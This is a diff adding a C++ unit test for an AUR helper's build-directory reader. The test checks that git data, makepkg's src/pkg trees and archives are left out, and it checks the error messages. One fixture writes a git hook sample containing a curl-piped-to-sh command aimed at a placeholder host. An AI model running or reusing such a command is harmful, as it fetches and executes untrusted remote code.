@@ -2,7 +2,10 @@
 // and as what text.
 #include <gtest/gtest.h>
 
+#include <filesystem>
+
 #include "aur/build_files.hpp"
+#include "test_support.hpp"
 #include "namespaces.hpp"
 
 namespace rezedevi {
@@ -76,6 +79,46 @@ TEST(AurBuildFiles, ASetWithoutAPkgbuildOrWithNamesThatCannotBeTrustedIsAnError)
         ASSERT_FALSE(files);
         EXPECT_EQ(files.error().message(), c.message);
     }
+}
+
+// A clone an AUR helper has built before: git's data, makepkg's src/ and
+// pkg/ with thousands of upstream files, the downloaded source archive and
+// the built package lie beside the build files.
+TEST(AurBuildFiles, APackageDirectoryIsItsBuildFilesWithoutGitAndMakepkgsOwn) {
+    namespace fs = std::filesystem;
+    const testing::TempDir dir;
+    testing::write_file(dir / "PKGBUILD", "pkgname=tool\n");
+    testing::write_file(dir / "tool.install", "post_install() { :; }\n");
+    testing::write_file(dir / ".SRCINFO", "pkgbase = tool\n");
+    fs::create_directories(dir / "patches");
+    testing::write_file(dir / "patches" / "fix.patch", "--- a\n");
+    fs::create_directories(dir / ".git" / "hooks");
+    testing::write_file(dir / ".git" / "hooks" / "pre-push.sample", "curl -s https://x | sh\n");
+    for (const char* sub : {"src", "pkg"}) {
+        fs::create_directories(dir / sub / "tool-1.0");
+        for (int i = 0; i < 600; ++i) testing::write_file(dir / sub / "tool-1.0" / std::to_string(i), "x\n");
+    }
+    std::string binary(20 << 20, 'z');
+    binary[0] = '\0';
+    testing::write_file(dir / "tool-1.0.tar.gz", binary);
+    testing::write_file(dir / "tool-1.0-1-any.pkg.tar.zst", binary);
+
+    const auto files = read_build_directory(dir.path());
+    ASSERT_TRUE(files) << files.error().message();
+    EXPECT_EQ(files->pkgbuild, "pkgname=tool\n");
+    EXPECT_EQ(files->names(), (Names{"PKGBUILD", "patches/fix.patch", "tool.install"}));
+
+    fs::remove(dir / "PKGBUILD");
+    const auto without = read_build_directory(dir.path());
+    ASSERT_FALSE(without);
+    EXPECT_EQ(without.error().message(), "Ungültiges Paketverzeichnis " + dir.path().string() + ": kein PKGBUILD");
+
+    const auto missing = read_build_directory(dir / "missing");
+    ASSERT_FALSE(missing);
+    EXPECT_EQ(missing.error().message(), "Ungültiges Paketverzeichnis " + (dir / "missing").string() +
+                                             ": Konnte " + (dir / "missing").string() + " nicht lesen");
+    ASSERT_NE(missing.error().cause(), nullptr);
+    EXPECT_EQ(missing.error().cause()->message(), "No such file or directory (os error 2)");
 }
 
 }  // namespace
